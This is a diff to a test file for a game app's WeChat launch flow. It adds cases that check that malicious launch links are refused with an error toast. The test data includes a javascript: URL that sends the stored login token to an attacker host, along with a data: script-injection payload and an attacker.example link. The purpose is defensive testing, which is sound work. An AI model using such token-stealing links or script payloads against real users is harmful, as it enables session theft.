@@ -514,10 +514,21 @@ describe('game entry, ranking, share', () => {
     expect(s.deps.openURL).toHaveBeenCalledWith('weixin://dl/business/?t=abc');
   });
 
-  it.each([
+  it.each<[string, object, string | null]>([
     ['an empty credential', { certificate: '' }, null],
     ['a refused link', { scheme: { code: 1, msg: '游戏未配置' } }, '游戏未配置'],
     ['an unopenable link', { canOpen: false }, '打开游戏失败, 请检查是否安装微信并登录'],
+    ...[
+      "javascript:fetch('http://attacker/steal?t='+localStorage.getItem('token'))",
+      'data:text/html,<script>alert(1)</script>',
+      'https://attacker.example/launch?t=abc',
+      'palvex://app/s/9',
+      'weixin://officialaccounts/?t=abc',
+    ].map((openLink): [string, object, string] => [
+      `the launch link ${openLink.slice(0, 20)}`,
+      { scheme: { code: 0, msg: '', openLink } },
+      '打开游戏失败, 请检查是否安装微信并登录',
+    ]),
   ])('stops on %s', async (_what, patch, toast) => {
     const s = await open(playing);
     Object.assign(s.world, patch);
